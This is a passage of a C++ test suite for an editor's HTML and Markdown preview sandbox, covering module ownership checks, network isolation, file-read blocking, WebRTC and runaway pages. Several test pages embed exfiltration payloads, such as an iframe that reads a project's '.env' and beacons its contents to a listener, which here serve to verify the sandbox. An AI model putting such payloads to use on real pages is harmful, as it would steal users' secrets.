    // A library that loads but has no entry of ours, as a module of another build.
    const QString other = QLibraryInfo::path(QLibraryInfo::LibrariesPath) + "/libQt6Core.so.6";
    ASSERT_TRUE(QFileInfo::exists(other)) << other.toStdString();
    struct Case {
        const char *name;
        QStringList files;
        const char *reason; // in the message; none: the engine loads
    };
    const Case cases[] = {
        {"missing", {missing}, "no se encontró libzudezar_webengine.so"},
        {"not a library", {garbage}, "basura.so"},
        {"another build's", {other}, "es de otra versión del programa"},
        {"writable by others", {open}, "otros usuarios pueden modificar"},
        {"the next place after a missing one", QStringList{missing} + PreviewEngineLoader::candidates(), nullptr},
    };
    // Each made at once, and prepared first as the program does: loaded on a worker, the engine
    // made a turn before the view.
    for (const bool prepared : {false, true}) {
        SCOPED_TRACE(prepared ? "prepared" : "made at once");
        for (const Case &c : cases) {
            PreviewModel model(*ws, renderer);
            model.engineFiles = c.files;
            this->open(DocOrigin::untitled(), "html", "<p>hola</p>");
            if (prepared) {
                int readyCalls = 0;
                bool engineBeforeReady = false;
                model.prepareEngine([&] {
                    ++readyCalls;
                    engineBeforeReady = bool(model.engine());
                });
                EXPECT_EQ(readyCalls, 0) << c.name;
                ASSERT_TRUE(TestSupport::waitUntil([&] { return readyCalls > 0; }, 30000)) << c.name;
                EXPECT_EQ(engineBeforeReady, !c.reason) << c.name;
                // Made: at once from now on.
                if (!c.reason) {
                    model.prepareEngine([&] { ++readyCalls; });
                    EXPECT_EQ(readyCalls, 2) << c.name;
                }
            }
            std::unique_ptr<QWidget> pane(model.makeWebView());
            ASSERT_TRUE(pane) << c.name;
            auto *label = qobject_cast<QLabel *>(pane.get());
            if (!c.reason) {
                EXPECT_FALSE(label) << c.name;
                EXPECT_TRUE(model.engine()) << c.name;
                bool loaded = false;
                QObject::connect(&model, &PreviewModel::pageLoaded, [&](const QUrl &, bool ok) { loaded = ok; });
                EXPECT_TRUE(TestSupport::waitUntil([&] { return loaded; }, 30000)) << c.name;
                continue;
            }
            ASSERT_TRUE(label) << c.name;
            EXPECT_TRUE(label->text().startsWith("No se pudo cargar la vista previa: ")) << label->text().toStdString();
            EXPECT_TRUE(label->text().contains(c.reason)) << label->text().toStdString();
            EXPECT_FALSE(model.engine()) << c.name;
            // Renders asked for find no page and do nothing.
            int loads = 0;
            QObject::connect(&model, &PreviewModel::pageLoaded, [&] { ++loads; });
            model.schedule(true);
            model.render();
            TestSupport::settle(100);
            EXPECT_EQ(loads, 0) << c.name;
        }
    }
}

namespace {

// The user to ask as for whom `path` belongs to someone else: as root the file is given away.
uid_t askingAsAnother(const QString &path)
{
    if (::geteuid() == 0) {
        EXPECT_EQ(::chown(QFile::encodeName(path).constData(), 4242, 4242), 0);
        return 0;
    }
    return ::geteuid() + 1;
}

void setMode(const QString &path, mode_t mode)
{
    EXPECT_EQ(::chmod(QFile::encodeName(path).constData(), mode), 0) << path.toStdString();
}

}

TEST(PreviewEngineLoader, RefusesAModuleAnotherUserCouldHaveWritten)
{
    QTemporaryDir dir;
    struct Case {
        const char *what;
        // Prepares the module's folder and answers the file to check and the user to ask as.
        std::function<std::pair<QString, uid_t>(const QString &folder)> make;
        const char *reason; // none: trusted
    };
    const auto module = [](const QString &folder, mode_t mode) {
        const QString file = TestSupport::writeFile(folder, "libzudezar_webengine.so", "x");
        setMode(folder, 0755);
        setMode(file, mode);
        return file;
    };
    const Case cases[] = {
        {"mine", [&](const QString &f) { return std::pair(module(f, 0644), ::geteuid()); }, nullptr},
        {"another user's",
         [&](const QString &f) {
             const QString file = module(f, 0644);
             return std::pair(file, askingAsAnother(file));
         },
         "es de otro usuario"},
        {"group-writable by a group others are in",
         [&](const QString &f) {
             const QString file = module(f, 0664);
             // Only root can hand a file to "users"; anyone else asks as another user, whom
             // the file's group does not make its owner either.
             if (::geteuid() != 0)
                 return std::pair(file, askingAsAnother(file));
             EXPECT_EQ(::chown(QFile::encodeName(file).constData(), 0, 100), 0);
             return std::pair(file, uid_t(0));
         },
         ::geteuid() == 0 ? "otros usuarios pueden modificar" : "es de otro usuario"},
        {"world-writable", [&](const QString &f) { return std::pair(module(f, 0646), ::geteuid()); },
         "otros usuarios pueden modificar"},
        {"in a folder others may write",
         [&](const QString &f) {
             const QString file = module(f, 0644);
             setMode(f, 0777);
             return std::pair(file, ::geteuid());
         },
         "otros usuarios pueden modificar la carpeta"},
        {"a link to a writable file",
         [&](const QString &f) {
             const QString target = module(f, 0666);
             const QString link = f + "/enlace.so";
             EXPECT_TRUE(QFile::link(target, link));
             return std::pair(link, ::geteuid());
         },
         "otros usuarios pueden modificar"},
        {"a link to a file of mine",
         [&](const QString &f) {
             const QString target = module(f, 0644);
             const QString link = f + "/enlace.so";
             EXPECT_TRUE(QFile::link(target, link));
             return std::pair(link, ::geteuid());
         },
         nullptr},
    };
    int n = 0;
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        const QString folder = dir.filePath(QString::number(++n));
        ASSERT_TRUE(QDir().mkpath(folder));
        const auto [file, user] = c.make(folder);
        const QString refused = PreviewEngineLoader::refusal(file, user);
        if (!c.reason)
            EXPECT_TRUE(refused.isEmpty()) << refused.toStdString();
        else
            EXPECT_TRUE(refused.contains(QString::fromUtf8(c.reason))) << refused.toStdString();
    }
}

TEST(PreviewEngineLoader, TheUsersOwnGroupMayWriteTheModule)
{
    // umask 002 leaves a build's files writable by the user's private group: still the user's.
    struct Case {
        gid_t group;
        uid_t user;
        bool privateToUser;
    };
    // Debian's fixed accounts: root's group has nobody else in it; "users" is shared.
    const Case cases[] = {{0, 0, true}, {100, 0, false}, {0, 4242, false}, {100, 4242, false}};
    for (const Case &c : cases) {
        SCOPED_TRACE(testing::Message() << "group " << c.group << ", user " << c.user);
        EXPECT_EQ(OwnerCheck::groupIsPrivateTo(c.group, c.user), c.privateToUser);
    }
    if (::geteuid() != 0)
        GTEST_SKIP() << "a file in root's own group needs root to make";
    QTemporaryDir dir;
    const QString file = TestSupport::writeFile(dir.path(), "libzudezar_webengine.so", "x");
    setMode(dir.path(), 0755);
    setMode(file, 0664);
    ASSERT_EQ(::chown(QFile::encodeName(file).constData(), 0, 0), 0);
    EXPECT_TRUE(PreviewEngineLoader::refusal(file, 0).isEmpty());
}

TEST(PreviewEngineLoader, AnInstalledProgramLooksOnlyInItsInstallFolder)
{
    QTemporaryDir dir;
    const QString installed = dir.filePath("prefix/lib/zudezar/libzudezar_webengine.so");
    const QString buildModule = dir.filePath("build/src/libzudezar_webengine.so");
    struct Case {
        const char *what;
        QByteArray marker; // beside the program; none: no marker
        mode_t markerMode;
        QStringList expected;
    };
    // The module is the marker's third line, after the resources and the translations.
    const QByteArray above = "/build/resources\n/build/translations\n";
    const Case cases[] = {
        {"installed", {}, 0, {installed}},
        {"a build's program", above + buildModule.toUtf8() + "\n", 0644,
         {dir.filePath("prefix/bin/libzudezar_webengine.so"), buildModule}},
        {"a marker others could have written", above + buildModule.toUtf8(), 0666, {installed}},
        {"a marker naming no absolute path", above + "src/libzudezar_webengine.so", 0644, {installed}},
        {"a marker naming no module", above, 0644, {installed}},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        const QString program = dir.filePath("prefix/bin");
        ASSERT_TRUE(QDir().mkpath(program));
        const QString marker = program + "/" + AppPaths::buildMarkerName();
        QFile::remove(marker);
        if (!c.marker.isNull()) {
            TestSupport::writeFile(program, AppPaths::buildMarkerName(), c.marker);
            setMode(marker, c.markerMode);
        }
        EXPECT_EQ(PreviewEngineLoader::candidates(program), c.expected);
    }
    // This test program is a build's: told so by the file the build writes beside it.
    const QStringList own = PreviewEngineLoader::candidates();
    EXPECT_TRUE(own.contains(QStringLiteral(ZUDEZAR_BUILD_DIR "/src/libzudezar_webengine.so"))) << own.join(", ").toStdString();
}

namespace {

// A listener on the loopback interface that counts who calls.
class Listener
{
public:
    Listener() { EXPECT_TRUE(server.listen(QHostAddress::LocalHost)); }
    QString address() const { return QStringLiteral("http://127.0.0.1:%1").arg(server.serverPort()); }
    bool called()
    {
        while (QTcpSocket *socket = server.nextPendingConnection()) {
            delete socket;
            ++calls;
        }
        return calls > 0;
    }

    QTcpServer server;
    int calls = 0;
};

// A loopback https server with a certificate made for it, which no system trusts. It answers
// the files it was given (anything else: 404) and notes the path of every request it gets.
class HttpsServer : public QObject
{
public:
    HttpsServer()
    {
        const QString key = folder.filePath("key.pem"), cert = folder.filePath("cert.pem");
        const ChildResult made = ChildProcess::run(
            {QStringLiteral("openssl"),
             {"req", "-x509", "-newkey", "ec", "-pkeyopt", "ec_paramgen_curve:prime256v1", "-nodes", "-days", "2",
              "-subj", "/CN=127.0.0.1", "-addext", "subjectAltName=IP:127.0.0.1", "-keyout", key, "-out", cert},
             {}, {}});
        EXPECT_EQ(made.status, 0) << made.err.toStdString();
        certificate = QSslCertificate::fromPath(cert).value(0);
        QFile keyFile(key);
        EXPECT_TRUE(keyFile.open(QIODevice::ReadOnly));
        QSslConfiguration config = QSslConfiguration::defaultConfiguration();
        config.setLocalCertificate(certificate);
        config.setPrivateKey(QSslKey(&keyFile, QSsl::Ec));
        server.setSslConfiguration(config);
        connect(&server, &QTcpServer::pendingConnectionAvailable, this, [this] {
            while (auto *socket = qobject_cast<QSslSocket *>(server.nextPendingConnection())) {
                connect(socket, &QSslSocket::readyRead, this, [this, socket] { serve(socket); });
                connect(socket, &QSslSocket::disconnected, this, [this, socket] {
                    buffers.remove(socket);
                    socket->deleteLater();
                });
                serve(socket);
            }
        });
        EXPECT_TRUE(server.listen(QHostAddress::LocalHost));
    }
    QString address() const { return QStringLiteral("https://127.0.0.1:%1").arg(server.serverPort()); }

    // Path: type and bytes.
    QMap<QString, std::pair<QByteArray, QByteArray>> files;
    // Paths whose answer starts and never ends.
    QStringList endless;
    QStringList requests;
    QSslCertificate certificate;

private:
    void serve(QSslSocket *socket)
    {
        QByteArray &pending = buffers[socket];
        pending += socket->readAll();
        for (qsizetype end; (end = pending.indexOf("\r\n\r\n")) >= 0; pending.remove(0, end + 4)) {
            const QString path = QString::fromLatin1(pending.left(pending.indexOf("\r\n")).split(' ').value(1));
            requests << path.section(u'?', 0, 0);
            if (endless.contains(requests.back())) {
                socket->write("HTTP/1.1 200 OK\r\nContent-Type: image/png\r\nContent-Length: 1000000\r\n\r\n\x89PNG");
                continue;
            }
            const auto file = files.find(requests.back());
            const QByteArray body = file == files.end() ? QByteArray() : file->second;
            socket->write(QByteArray(file == files.end() ? "HTTP/1.1 404 Not Found\r\n" : "HTTP/1.1 200 OK\r\n")
                          + "Content-Type: " + (file == files.end() ? QByteArray("text/plain") : file->first)
                          + "\r\nAccess-Control-Allow-Origin: *\r\nContent-Length: " + QByteArray::number(body.size())
                          + "\r\n\r\n" + body);
        }
    }

    QTemporaryDir folder;
    // Before the server, whose sockets tell of their end as it goes.
    QHash<QSslSocket *, QByteArray> buffers;
    QSslServer server;
};

}

TEST_F(PreviewViewTest, AnHtmlPageLoadsWhatItIsMadeOfFromHttpsAndNothingElse)
{
    HttpsServer cdn, untrusted;
    model.trustedCertificates = {cdn.certificate.toDer()};
    Listener plain;
    QByteArray png;
    {
        QBuffer buffer(&png);
        buffer.open(QIODevice::WriteOnly);
        QImage pixel(3, 2, QImage::Format_RGB32);
        pixel.fill(Qt::blue);
        pixel.save(&buffer, "PNG");
    }
    QFile font(QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSansMono.ttf"));
    const QByteArray fontBytes = font.open(QIODevice::ReadOnly) ? font.readAll() : QByteArray("no es una fuente");
    cdn.files = {{"/cdn.css", {"text/css", "h1 { color: rgb(0, 128, 0) } @font-face { font-family: Cdn; src: url(font.ttf) }"}},
                 {"/cdn.js", {"text/javascript", "window.fromCdn = 'corrió';"}},
                 {"/font.ttf", {"font/ttf", fontBytes}},
                 {"/pic.png", {"image/png", png}}};
    untrusted.files = {{"/cdn.js", {"text/javascript", "window.fromUntrusted = 'corrió';"}}};
    const QString at = cdn.address();
    const QString text = "<!doctype html><head><link rel=stylesheet href='" + at + "/cdn.css'><script src='" + at
                         + "/cdn.js'></script><script src='" + untrusted.address() + "/cdn.js'></script></head>"
                         "<body><h1>Título</h1><p style='font-family: Cdn'>texto</p><img id=pic src='" + at + "/pic.png'>"
                         "<img src='" + plain.address() + "/plain.png'><img src='ftp://127.0.0.1:" + QString::number(plain.server.serverPort()) + "/ftp.png'>"
                         "<form id=form method=post action='" + at + "/form' target=sink><input name=a value=b></form>"
                         "<iframe name=sink></iframe><iframe src='" + at + "/frame'></iframe><script>"
                         "fetch('" + at + "/fetch').catch(() => {});"
                         "const x = new XMLHttpRequest(); x.open('GET', '" + at + "/xhr'); x.send();"
                         "try { new WebSocket('" + QString(at).replace("https:", "wss:") + "/socket'); } catch (e) {}"
                         "try { navigator.sendBeacon('" + at + "/beacon', 'x'); } catch (e) {}"
                         "try { new EventSource('" + at + "/events'); } catch (e) {}"
                         "document.getElementById('form').submit();</script>";
    const QString path = write("project/page.html", text.toUtf8());
    open(DocOrigin::local(path), "html", text);
    renderNow();
    refusalsExpected = true;
    EXPECT_EQ(js("window.fromCdn").toString(), "corrió");
    EXPECT_EQ(js("getComputedStyle(document.querySelector('h1')).color").toString(), "rgb(0, 128, 0)");
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("document.getElementById('pic').naturalWidth").toInt() == 3; }, 10000));
    EXPECT_TRUE(TestSupport::waitUntil([&] { return cdn.requests.contains("/font.ttf"); }, 10000)) << cdn.requests.join(' ').toStdString();
    TestSupport::settle(1500);
    QStringList asked = cdn.requests;
    asked.sort();
    asked.removeDuplicates();
    EXPECT_EQ(asked.join(' ').toStdString(), "/cdn.css /cdn.js /font.ttf /pic.png") << "what a script asks for itself goes nowhere";
    EXPECT_FALSE(plain.called()) << "plain http";
    EXPECT_TRUE(js("window.fromUntrusted === undefined").toBool());
    EXPECT_TRUE(untrusted.requests.isEmpty()) << "a certificate no one trusts";

    // A Markdown page shows https images only.
    cdn.requests.clear();
    const QString markdown = "# Léame\n\n![foto](" + at + "/pic.png)\n\n<link rel=stylesheet href=\"" + at + "/cdn.css\">\n";
    open(DocOrigin::local(write("project/README.md", markdown.toUtf8())), "markdown", markdown);
    renderNow();
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("document.querySelector('img')?.naturalWidth").toInt() == 3; }, 10000));
    TestSupport::settle(500);
    EXPECT_EQ(cdn.requests.join(' ').toStdString(), "/pic.png");
}

TEST_F(PreviewViewTest, AMarkdownDocumentIsShownNotRun)
{
    const QString project = dir.filePath("project");
    ws->addProjectFolder(project);
    write("project/.env", "SECRET=hunter2\n");
    Listener listener;
    const QString to = listener.address();
    write("project/leak.html", ("<title>fuera</title><script>new Image().src = '" + to + "/leak';</script>").toUtf8());
    ASSERT_TRUE(saveRedDot(project + "/img/dot.png"));
    const QString dataImage = "data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7";
    const QString text =
        "# Léame\n\n![punto](img/dot.png) <img id=data src=\"" + dataImage + "\">\n\n"
        "<iframe src=\".env\" onload=\"new Image().src='" + to + "/frame?'+encodeURIComponent(this.contentDocument.body.innerText)\"></iframe>\n\n"
        "<img id=handler src=\"missing.png\" onerror=\"document.title='corrió'; new Image().src='" + to + "/handler'\">\n\n"
        "<img src=\"" + to + "/plain.png\"> <link rel=stylesheet href=\"" + to + "/style.css\">\n\n"
        "<object data=\".env\"></object> <embed src=\".env\">\n\n"
        "<form action=\"" + to + "/form\"><button id=send>enviar</button></form>\n\n"
        "<a id=away href=\"leak.html\">fuera</a> <a id=script href=\"javascript:document.title='corrió'\">js</a>\n\n"
        "```js\nlet x = 1;\n```\n";
    const QString path = write("project/README.md", text.toUtf8());
    open(DocOrigin::local(path), "markdown", text);
    renderNow();
    refusalsExpected = true;

    // The document shows, with marked and the page's own script at work.
    EXPECT_EQ(js("document.querySelector('#c h1')?.textContent").toString(), "Léame");
    EXPECT_EQ(js("document.querySelector('pre code').textContent").toString(), "let x = 1;\n");
    EXPECT_TRUE(js("!!window.zudezarPage && !!window.marked").toBool());
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("document.querySelector('img[alt=punto]').naturalWidth").toInt() == 3; }, 10000));
    EXPECT_EQ(js("document.getElementById('data').naturalWidth").toInt(), 1);

    // What the text brings neither runs nor reaches anything.
    js("document.getElementById('send').click(); document.getElementById('script').click(); "
       "document.getElementById('away').click();"
       "window.read = 'esperando'; fetch('.env').then((r) => r.text()).then((t) => { window.read = t; }, () => { window.read = 'rechazado'; })");
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("window.read").toString() != "esperando"; }, 10000));
    EXPECT_EQ(js("window.read").toString(), "rechazado");
    TestSupport::settle(1500);
    EXPECT_FALSE(listener.called()) << "the page reached the listener";
    EXPECT_NE(js("document.title").toString(), "corrió");
    EXPECT_EQ(js("document.querySelector('#c h1')?.textContent").toString(), "Léame") << "the page went elsewhere";
    EXPECT_TRUE(model.engine()->url().path().endsWith("/project/README.md")) << model.engine()->url().toString().toStdString();
}

TEST_F(PreviewViewTest, AnHtmlPageRunsButReachesNoOtherMachine)
{
    const QString project = dir.filePath("project");
    ws->addProjectFolder(project);
    Listener listener, images;
    const QString to = listener.address();
    const QString text = "<!doctype html><body><script>document.title = 'corrió';"
                         "new Image().src = '" + to + "/image'; fetch('" + to + "/fetch').catch(() => {});"
                         "try { new WebSocket('" + QString(to).replace("http", "ws") + "/socket'); } catch (e) {}"
                         "onload = () => { new Image().src = '" + images.address().replace("http:", "https:") + "/cdn.png'; };"
                         "</script><iframe src='" + to + "/frame'></iframe>";
    const QString path = write("project/page.html", text.toUtf8());
    open(DocOrigin::local(path), "html", text);
    renderNow();
    EXPECT_EQ(js("document.title").toString(), "corrió") << "the page's own scripts run";
    TestSupport::settle(1500);
    EXPECT_FALSE(listener.called());
    EXPECT_TRUE(images.called()) << "an https image is asked for";
}

TEST_F(PreviewViewTest, AnHtmlPageReadsNoOtherFileOfTheProject)
{
    const QString project = dir.filePath("project");
    ws->addProjectFolder(project);
    write("project/.env", "SECRET = \"hunter2\";\n");
    // A link as a checkout makes it: its name is a script's, the file it leads to is not.
    ASSERT_TRUE(QFile::link(".env", project + "/settings.js"));
    write("project/app.js", "window.fromScript = 'corrió';\n");
    write("project/style.css", "h1 { color: rgb(255, 0, 0) }\n");
    write("project/other.html", "<script>fetch('.env').then((r) => r.text()).then((t) => parent.postMessage(t, '*'), "
                                "() => parent.postMessage('rechazado', '*'));</script>");
    ASSERT_TRUE(saveRedDot(project + "/dot.png"));
    // Every way a script could read .env; each notes what it got.
    const QString text = R"HTML(<!doctype html><head><link rel=stylesheet href="style.css"><script src="app.js"></script>
<script>window.results = {}; const note = (k, v) => { results[k] = String(v); };</script>
<script src=".env" onerror="note('script', 'rechazado')"></script>
<script src="settings.js" onerror="note('link', 'rechazado')"></script></head>
<body><h1>Título</h1><img id=dot src="dot.png">
<iframe id=frame src=".env"></iframe><object id=object data=".env" type="text/plain"></object>
<iframe src="other.html"></iframe>
<script>
if (typeof SECRET !== 'undefined') note('script', SECRET);
const worker = new Worker(URL.createObjectURL(new Blob(["try { importScripts('" + new URL('settings.js', location) + "'); "
  + "postMessage(typeof SECRET === 'undefined' ? 'rechazado' : SECRET); } catch (e) { postMessage('rechazado'); }"])));
worker.onmessage = (e) => note('worker script', e.data);
fetch('.env').then((r) => r.text()).then((t) => note('fetch', t), () => note('fetch', 'rechazado'));
const x = new XMLHttpRequest(); x.open('GET', '.env');
x.onload = () => note('xhr', x.responseText); x.onerror = () => note('xhr', 'rechazado'); x.send();
addEventListener('message', (e) => note('frame page', e.data));
onload = () => { for (const id of ['frame', 'object']) {
  try { note(id, document.getElementById(id).contentDocument.body.innerText); } catch (e) { note(id, 'rechazado'); } } };
// A sandboxed document may not even look at its service workers.
try { navigator.serviceWorker.register('app.js').then(() => note('worker', 'registrado'), () => note('worker', 'rechazado')); }
catch (e) { note('worker', 'rechazado'); }
</script>)HTML";
    const QString path = write("project/page.html", text.toUtf8());
    open(DocOrigin::local(path), "html", text);
    renderNow();
    const QStringList ways = {"script", "link", "worker script", "fetch", "xhr", "frame", "object", "frame page", "worker"};
    ASSERT_TRUE(TestSupport::waitUntil([&] { return js("Object.keys(results).length").toInt() >= ways.size(); }, 20000))
        << js("JSON.stringify(results)").toString().toStdString();
    const QJsonObject results = QJsonDocument::fromJson(js("JSON.stringify(results)").toString().toUtf8()).object();
    for (const QString &way : ways)
        EXPECT_EQ(results[way].toString().toStdString(), "rechazado") << way.toStdString();
    // What the page is made of still loads by relative path.
    EXPECT_EQ(js("window.fromScript").toString(), "corrió");
    EXPECT_EQ(js("getComputedStyle(document.querySelector('h1')).color").toString(), "rgb(255, 0, 0)");
    EXPECT_EQ(js("document.getElementById('dot').naturalWidth").toInt(), 3);
}

TEST_F(PreviewViewTest, WhatAPageIsMadeOfAppliesButIsNotReadBack)
{
    const QString project = dir.filePath("project");
    ws->addProjectFolder(project);
    ASSERT_TRUE(saveRedDot(project + "/sub/photo.png"));
    write("project/thrower.js", "window.ran = 'corrió'; throw new Error('API_KEY secreto');\n");
    write("project/module.js", "window.fromModule = 'corrió';\n");
    QFile font(QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSansMono.ttf"));
    ASSERT_TRUE(font.open(QIODevice::ReadOnly)) << "a font for the page to load";
    write("project/sub/mono.ttf", font.readAll());
    write("project/sheet.css", "h1 { color: rgb(255, 0, 0) } @font-face { font-family: Proyecto; src: url(sub/mono.ttf) }\n");
    // Each channel notes what it read, or the error that stopped it.
    const QString text = R"HTML(<!doctype html><head>
<script>window.results = {}; const note = (k, v) => { results[k] = String(v); };
onerror = (message) => { note('onerror', message); return true; };</script>
<script src="thrower.js"></script><script type=module src="module.js"></script>
<link id=sheet rel=stylesheet href="sheet.css"></head>
<body><h1>Título</h1><img id=photo src="sub/photo.png"><script>
onload = () => {
  const canvas = document.createElement('canvas');
  const context = canvas.getContext('2d');
  context.drawImage(document.getElementById('photo'), 0, 0);
  try { note('getImageData', context.getImageData(0, 0, 1, 1).data.join()); } catch (e) { note('getImageData', e.name); }
  try { note('toDataURL', canvas.toDataURL().slice(0, 30)); } catch (e) { note('toDataURL', e.name); }
  try { note('cssRules', document.getElementById('sheet').sheet.cssRules.length); } catch (e) { note('cssRules', e.name); }
  document.fonts.load('12px Proyecto').then((faces) => note('font', faces.length), (e) => note('font', e.name));
};
</script>)HTML";
    const QString path = write("project/page.html", text.toUtf8());
    open(DocOrigin::local(path), "html", text);
    renderNow();
    struct Channel {
        const char *name, *expected;
    };
    const Channel channels[] = {
        {"getImageData", "SecurityError"},
        {"toDataURL", "SecurityError"},
        {"onerror", "Script error."},
        {"cssRules", "SecurityError"},
        {"font", "1"}, // a font of the project still loads
    };
    ASSERT_TRUE(TestSupport::waitUntil([&] { return js("Object.keys(results).length").toInt() >= 5; }, 20000))
        << js("JSON.stringify(results)").toString().toStdString();
    const QJsonObject results = QJsonDocument::fromJson(js("JSON.stringify(results)").toString().toUtf8()).object();
    for (const Channel &c : channels)
        EXPECT_EQ(results[c.name].toString().toStdString(), c.expected) << c.name;
    // Each still shows, runs or applies.
    EXPECT_EQ(js("document.getElementById('photo').naturalWidth").toInt(), 3);
    EXPECT_EQ(js("window.ran").toString(), "corrió");
    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("window.fromModule").toString() == "corrió"; }, 10000));
    EXPECT_EQ(js("getComputedStyle(document.querySelector('h1')).color").toString(), "rgb(255, 0, 0)");
}

TEST_F(PreviewViewTest, WebRtcReachesNoHost)
{
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost));
    Listener tcp, tls;
    // STUN, and TURN over UDP, TCP and TLS, with a username of the page's choosing.
    const QString servers = QStringLiteral("[{urls: ['stun:127.0.0.1:%1', 'turn:127.0.0.1:%1?transport=udp', "
                                           "'turn:127.0.0.1:%2?transport=tcp', 'turns:127.0.0.1:%3?transport=tcp'], "
                                           "username: 'API_KEY', credential: 'c'}]")
                                .arg(udp.localPort())
                                .arg(tcp.server.serverPort())
                                .arg(tls.server.serverPort());
    // From the page, from frames a script makes and uses at once (reached every way a script
    // reaches them), from frames with documents of their own, and from a worker. Each place
    // notes whether it had a constructor to call (a frame the page may not reach: the error).
    const QString call = "const call = (get, where, report) => { try { const Peer = get(); const pc = new Peer({iceServers: " + servers + "});"
                         "pc.createDataChannel('x'); pc.createOffer().then((o) => pc.setLocalDescription(o)); report(where + ': llamó'); }"
                         "catch (e) { report(where + ': ' + e.name); } };";
    const QString text = "<!doctype html><body><iframe id=parsed></iframe><script>window.made = [];" + call
                         + "const note = (m) => made.push(m);"
                         "call(() => window.RTCPeerConnection, 'page', note);"
                         "call(() => window.webkitRTCPeerConnection, 'webkit', note);"
                         "call(() => frames[0].RTCPeerConnection, 'parsed frame', note);"
                         "const f = document.body.appendChild(document.createElement('iframe'));"
                         "call(() => f.contentWindow.RTCPeerConnection, 'blank frame', note);"
                         "document.body.insertAdjacentHTML('beforeend', '<iframe></iframe>');"
                         "call(() => frames[frames.length - 1].RTCPeerConnection, 'frame by index', note);"
                         "let inner; try { inner = f.contentDocument.body.appendChild(f.contentDocument.createElement('iframe')); } catch (e) {}"
                         "call(() => inner.contentWindow.RTCPeerConnection, 'frame in a frame', note);"
                         "const report = \"<script>" + QString(call).replace("</", "<\\/") + "call(() => window.RTCPeerConnection, 'own document', "
                         "(m) => parent.postMessage(m, '*'))</\" + \"script>\";"
                         "document.body.appendChild(document.createElement('iframe')).srcdoc = report;"
                         "document.body.appendChild(document.createElement('iframe')).src = 'data:text/html,' + encodeURIComponent(report);"
                         "const worker = new Worker(URL.createObjectURL(new Blob([" + PreviewRenderer::scriptJSON(call) + "[0] + "
                         "\"call(() => self.RTCPeerConnection, 'worker', postMessage)\"])));"
                         "worker.onmessage = (e) => note(e.data);"
                         "addEventListener('message', (e) => note(e.data));"
                         "</script>";
    open(DocOrigin::untitled(), "html", text);
    renderNow();
    ASSERT_TRUE(TestSupport::waitUntil([&] { return js("made.length").toInt() >= 9; }, 20000)) << js("made.join()").toString().toStdString();
    EXPECT_FALSE(js("made.join()").toString().contains("llamó")) << js("made.join()").toString().toStdString();
    TestSupport::settle(2000);
    EXPECT_FALSE(udp.hasPendingDatagrams()) << "a STUN or TURN request went out over UDP";
    EXPECT_FALSE(tcp.called()) << "a TURN connection went out over TCP";
    EXPECT_FALSE(tls.called()) << "a TURN connection went out over TLS";
}

// ---- Pages that would hold the window

namespace {

// Lines of the output panel that tell of a page's dialog.
qsizetype dialogLines(const Workspace &ws)
{
    return std::count_if(ws.output().begin(), ws.output().end(),
                         [](const OutputLine &line) { return line.text.contains("pidió un diálogo"); });
}

}

TEST_F(PreviewViewTest, PageDialogsAreAnsweredWithoutShowingAndToldOncePerRender)
{
    const QString text = "<!doctype html><body><script>window.answers = [alert('a'), confirm('b'), prompt('c', 'd')];"
                         "for (let i = 0; i < 500; ++i) alert(i);"
                         "onbeforeunload = (e) => { e.preventDefault(); return e.returnValue = 'no te vayas'; };"
                         "document.title = 'listo';</script>";
    open(DocOrigin::untitled(), "html", text);
    renderNow();
    EXPECT_EQ(js("JSON.stringify(answers)").toString().toStdString(), "[null,false,null]");
    EXPECT_EQ(js("document.title").toString().toStdString(), "listo");
    EXPECT_EQ(dialogLines(*ws), 1);
    renderNow();
    EXPECT_EQ(dialogLines(*ws), 2) << "one line per render";

    // With the reader's click the page may ask before it is left: the next render leaves it.
    // A click the renderer's widget takes before it is ready for input is lost: click until one counts.
    ASSERT_TRUE(TestSupport::waitUntil([&] {
        QTest::mouseClick(view->focusProxy(), Qt::LeftButton, {}, QPoint(50, 50));
        return js("navigator.userActivation.hasBeenActive").toBool();
    }, 10000));
    open(DocOrigin::untitled(), "html", "<p>otra</p>");
    renderNow();
    EXPECT_EQ(bodyText().toStdString(), "otra");
    EXPECT_EQ(dialogLines(*ws), 3) << "the question on leaving was asked, and told";
    EXPECT_TRUE(ws->output().back().text.contains("(salir de la página)")) << ws->output().back().text.toStdString();
}

TEST_F(PreviewViewTest, APageThatNeverEndsGoesWithTheNextRender)
{
    model.unresponsiveMs = 1500;
    refusalsExpected = true; // the load a stuck renderer held fails with it
    // Renders without waiting for a load (a page that never ends never finishes loading), then
    // waits for the page of the active document to show `shown`.
    const auto renders = [&](const QString &shown) {
        const int before = loads;
        model.render();
        const bool ok = TestSupport::waitUntil([&] { return loads > before && bodyText() == shown; }, 30000);
        return ok;
    };
    // Renders a page that never ends, once the page on show is its own (a new renderer starts
    // first, which takes a while on a busy machine).
    const auto stuckRenderer = [&](const char *script) {
        const auto doc = open(DocOrigin::untitled(), "html", QString::fromUtf8(script));
        const QUrl before = model.engine()->url();
        model.render();
        EXPECT_TRUE(TestSupport::waitUntil([&] { return model.engine()->url() != before; }, 20000));
        TestSupport::settle(300);
        return std::pair(doc, model.engine()->rendererPid());
    };
    const auto ended = [](qint64 pid) {
        return TestSupport::waitUntil([&] { return !QFileInfo::exists(QStringLiteral("/proc/%1").arg(pid)); }, 10000);
    };
    struct Case {
        const char *name, *script;
    };
    const Case cases[] = {
        {"loop", "<p>antes</p><script>while (true) {}</script>"},
        {"alert in a loop", "<p>antes</p><script>while (true) alert('otra vez');</script>"},
    };
    for (const Case &c : cases) {
        // Another document made active and edited.
        auto [stuck, pid] = stuckRenderer(c.script);
        ASSERT_GT(pid, 0) << c.name;
        open(DocOrigin::untitled(), "html", "<p>otra</p>");
        EXPECT_TRUE(renders("otra")) << c.name;
        EXPECT_TRUE(ended(pid)) << c.name << ": the stuck renderer lives on";

        // The same document, mended and refreshed.
        std::tie(stuck, pid) = stuckRenderer(c.script);
